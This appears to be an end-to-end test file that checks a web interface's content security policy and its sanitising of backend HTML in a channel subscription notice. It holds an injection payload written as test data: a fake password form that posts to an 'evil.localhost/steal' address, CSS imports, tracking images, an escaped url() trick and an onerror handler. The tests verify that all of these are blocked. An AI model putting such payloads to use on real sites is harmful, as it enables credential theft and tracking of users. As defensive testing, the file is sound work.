import { createHash } from 'node:crypto'
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest'
import { fetch } from 'undici'
import type { Page } from 'playwright-core'
import { go, openApp, type AppWindow } from './app'
import { classFileShows, startBackendAsBrowser, withObjectChange } from './backendAsBrowser'
import { createMember, openSignedIn, platformDispatcher, type SignedInWindow } from './signedIn'

interface Violation {
  directive: string
  blocked: string
}

/** Records every policy violation of the page from its first script on, under `window.__violations`. */
async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: Array<{ directive: string; blocked: string }> = []
    Object.defineProperty(window, '__violations', { value: seen })
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    )
  })
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations.slice())

const directive = (policy: string, name: string) =>
  policy
    .split(';')
    .map((part) => part.trim().split(/\s+/))
    .find(([key]) => key === name)
    ?.slice(1)

describe('the interface’s content security policy', () => {
  let app: AppWindow
  let page: Page

  beforeAll(async () => {
    app = await openApp({ beforeStart: recordViolations })
    page = app.page
    await page.locator('[data-screen="home"]').waitFor()
  })

  afterAll(async () => {
    await app.close()
  })

  it('comes with the start page as a header and in the page, with the script hosts of the build', async () => {
    const { settings, webUrl } = inject('platform')
    const answer = await fetch(webUrl, { dispatcher: platformDispatcher() })
    const header = answer.headers.get('content-security-policy') ?? ''
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    // The start page's one inline script, discovery, is allowed by its hash, and nothing else inline.
    const inline = await page.evaluate(() => document.querySelector('head script:not([src])')?.textContent ?? '')
    expect(inline).toContain('quenlit:discovery-done')
    expect(directive(header, 'script-src')).toEqual([
      "'self'",
      new URL(settings.analyticsUrl).origin,
      new URL(settings.helpDeskScriptUrl).origin,
      new URL(settings.videoSiteScriptUrl).origin,
      `'sha256-${createHash('sha256').update(inline).digest('base64')}'`,
    ])
    expect(directive(header, 'frame-src')).toEqual([new URL(settings.videoSiteScriptUrl).origin])
    expect(directive(header, 'frame-ancestors')).toEqual(["'none'"])
    expect(header.startsWith(meta ?? '-')).toBe(true)
    // The meta element must come before anything it governs.
    expect(await page.evaluate(() => document.head.firstElementChild?.outerHTML)).toContain('Content-Security-Policy')
  })

  it('starts, tracks the screen and loads the help desk without one violation', async () => {
    await page.waitForFunction(() => 'HelpDeskWidget' in window)
    await page.waitForFunction(() =>
      performance.getEntriesByType('resource').some((entry) => entry.name.includes('/matomo.php')),
    )
    expect(await violations(page)).toEqual([])
  })

  it('refuses inline scripts and handlers, eval even in the app’s own scripts, and scripts of other hosts', async () => {
    const { webUrl } = inject('platform')
    // A script of the interface's own origin, which the policy lets run, tries what an injected one would.
    await page.route(`${webUrl}probe.js`, (route) =>
      route.fulfill({
        contentType: 'text/javascript',
        body: `const tried = (run) => { try { run(); return 'ran' } catch (error) { return error.name } }
          window.__probe = { eval: tried(() => eval('1')), Function: tried(() => new Function('return 1')()) }`,
      }),
    )
    const before = (await violations(page)).length
    const outcome = await page.evaluate(async () => {
      const ran: string[] = []
      const mark = window as unknown as { __ran?: string[]; __probe?: Record<string, string> }
      mark.__ran = ran
      const load = (src: string) =>
        new Promise<string>((resolve) => {
          const script = document.createElement('script')
          script.src = src
          script.onload = () => resolve('loaded')
          script.onerror = () => resolve('refused')
          document.head.append(script)
        })
      const inline = document.createElement('script')
      inline.textContent = 'window.__ran.push("inline")'
      document.head.append(inline)
      const handler = document.createElement('img')
      handler.setAttribute('onerror', 'window.__ran.push("handler")')
      handler.src = 'data:image/png;base64,AA=='
      document.body.append(handler)
      const own = await load('./probe.js')
      const remote = await load('https://evil.localhost/x.js')
      await new Promise((resolve) => setTimeout(resolve, 300))
      handler.remove()
      return { ran, own, probe: mark.__probe, remote }
    })
    expect(outcome).toEqual({
      ran: [],
      own: 'loaded',
      probe: { eval: 'EvalError', Function: 'EvalError' },
      remote: 'refused',
    })
    const reported = (await violations(page)).slice(before).map((v) => v.directive)
    expect(reported).toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr', 'script-src']))
  })

  it('grants the interface no permission, and asks the member for none', async () => {
    const states = await page.evaluate(async () => {
      const names = ['geolocation', 'notifications', 'camera', 'microphone', 'clipboard-read', 'midi']
      return Promise.all(
        names.map(async (name) => [name, (await navigator.permissions.query({ name: name as PermissionName })).state]),
      )
    })
    expect(states.filter(([, state]) => state !== 'denied')).toEqual([])
    const position = await page.evaluate(
      () =>
        new Promise<number>((resolve) =>
          navigator.geolocation.getCurrentPosition(
            () => resolve(0),
            (error) => resolve(error.code),
          ),
        ),
    )
    expect(position).toBe(1)
  })
})

describe('backend HTML in a subscription notice', () => {
  let app: SignedInWindow
  let page: Page
  const notice = () => page.locator('.subscriptionNotice .safeHtml')

  beforeAll(async () => {
    startBackendAsBrowser()
    app = await openSignedIn(await createMember('須知學員'), { beforeStart: recordViolations })
    page = app.page
    await page.locator('[data-screen="home"]').waitFor()
  })

  afterAll(async () => {
    await app.close()
  })

  it('keeps its formatting and platform images, and loses style, forms and remote loads', async () => {
    const { settings } = inject('platform')
    const platformImage = `${settings.staticFilesUrl}/media/logo.png`
    const payload =
      '<style>@import url(https://evil.localhost/x.css); body { display: none !important }</style>' +
      '<h3>訂閱須知</h3><p style="color: rgb(200, 0, 0)">請<b>詳閱</b></p>' +
      '<form action="https://evil.localhost/steal" method="get"><p>請輸入密碼</p>' +
      '<input type="password" name="password" value="x"><button type="submit">送出</button></form>' +
      `<img src="${platformImage}" alt="標誌"><img src="https://evil.localhost/track.png" alt="追蹤">` +
      '<p style="background: url(https://evil.localhost/bg.png)">背景</p>' +
      '<p style="background: u\\72l(https://evil.localhost/bg2.png)">跳脫</p>' +
      `<img src="${platformImage}" srcset="https://evil.localhost/2x.png 2x" alt="高解析">` +
      '<video src="https://evil.localhost/v.mp4" poster="https://evil.localhost/p.png"></video>' +
      '<table background="https://evil.localhost/t.png"><tbody><tr><td>表</td></tr></tbody></table>' +
      '<svg><image href="https://evil.localhost/s.png"></image></svg>' +
      '<p><a href="https://quenlit.example/terms">條款</a><img src="x" onerror="window.__ran = 1"></p>'
    await withObjectChange('Channel', 'qnltChan02', { subscriptionNotice: payload }, async () => {
      // The platform rebuilds the class file the channel page reads; a new start of the page reads it anew.
      await classFileShows('Channel', (file) =>
        file.some(
          (entry) =>
            entry.objectId === 'qnltChan02' &&
            (entry as { subscriptionNotice?: string }).subscriptionNotice === payload,
        ),
      )
      await page.reload()
      await page.locator('[data-screen="home"]').waitFor()
      await go(page, 'channel', { id: 'qnltChan02' })
      await page.locator('[data-screen="channel"] .channelProfile').waitFor()
      await page.locator('[data-screen="channel"] .channelSubscribe').click()
      await notice().waitFor()

      expect(await notice().innerHTML()).toBe(
        '<h3>訂閱須知</h3><p style="color: rgb(200, 0, 0)">請<b>詳閱</b></p><p>請輸入密碼</p>送出' +
          `<img src="${platformImage}" alt="標誌"><img alt="追蹤"><p>背景</p><p>跳脫</p>` +
          `<img src="${platformImage}" alt="高解析"><video></video>` +
          '<table><tbody><tr><td>表</td></tr></tbody></table><p><a href="https://quenlit.example/terms">條款</a><img></p>',
      )
      expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
      const requested = await page.evaluate(() => performance.getEntriesByType('resource').map((entry) => entry.name))
      expect(requested.filter((name) => name.includes('evil.localhost'))).toEqual([])
      // Chromium reports the handler of the payload as refused already while the sanitizer parses it, in a
      // document of its own where nothing runs; nothing else may come near the policy.
      const reported = (await violations(page)).filter((violation) => violation.directive !== 'script-src-attr')
      expect(reported).toEqual([])
      await page.locator('.subscriptionNoticeCancel').click()
    })
  })
})
